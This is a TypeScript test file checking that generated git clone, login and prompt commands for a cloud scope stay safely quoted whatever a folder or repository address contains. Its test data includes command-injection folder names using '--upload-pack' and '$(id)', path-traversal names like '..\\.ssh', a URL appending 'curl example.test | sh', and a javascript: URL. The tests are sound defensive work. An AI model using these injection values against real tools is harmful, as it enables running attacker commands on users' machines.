import { expect, test } from 'vitest';
import type { CloudScope } from '../answers/cloud-records.ts';
import { buildCloudAccessRows, type CloudAccessCommand, type CloudAccessPoint } from './access-model.ts';
import { buildCloudAccessPrompt } from './access-texts.ts';

const scope: CloudScope = {
  id: 'plans',
  name: '',
  path: 'Plans',
  max_mode: 'r',
  exclude: [],
  target: { kind: 'scope', project_id: 'p1', scope_id: 'plans' },
};
const commandsOf = (name: string, repositoryUrl: string) => {
  const records = {
    connectors: [],
    mcpEndpoints: [],
    apiBaseUrl: 'http://localhost:1/api/v1',
    repositoryUrl,
  };
  const named = { ...scope, name };
  const points = buildCloudAccessRows(named, { ...records, scopes: [named] });
  return new Map(points.flatMap(({ commands }) => commands).map((command) => [command.id, command]));
};
test('copied commands run nothing but themselves, whatever a folder is called', () => {
  const name = "--upload-pack=touch x; git-upload-pack '$(id)'";
  const commands = commandsOf(name, 'http://localhost:1/git/p1.git');
  const quoted = `--upload-pack=touch x; git-upload-pack '"'"'$(id)'"'"''`;
  const address = 'http://localhost:1/git/p1/scopes/plans.git';
  expect(commands.get('clone')!.value).toBe(`git clone ${address} './${quoted}`);
  expect(commands.get('login')!.value.endsWith(` --profile '${quoted.slice(2)}`)).toBe(true);
  const prompt = buildCloudAccessPrompt(
    { ...scope, name },
    { kind: 'git', commands: [] as readonly CloudAccessCommand[] } as CloudAccessPoint,
    (_id, values) => String(values?.['scope'] ?? ''),
  );
  expect(prompt).toContain(`'${quoted}`);
});

test.each([
  ['.git', 'git'],
  ['..\\.ssh', './-.ssh'],
  [' Plans/2026 ', 'Plans-2026'],
  ['..', 'plans'],
  ['ארוך '.repeat(40), 'ארוך '.repeat(12).trim()],
])('%j is cloned into a folder that changes nothing around it', (name, folder) => {
  const { value } = commandsOf(name, 'http://localhost:1/git/p1.git').get('clone')!;
  expect(value.endsWith(`.git '${folder}'`)).toBe(true);
});

test.each([
  'https://example.test/x.git; curl example.test | sh',
  'javascript:alert(1)',
  'http://a:b@localhost:1/x.git',
])('the address %s is not offered', (address) => {
  const { value, disabled } = commandsOf('Plans', address).get('clone')!;
  expect([value, disabled]).toEqual(["git clone '<git-url>' 'Plans'", true]);
});
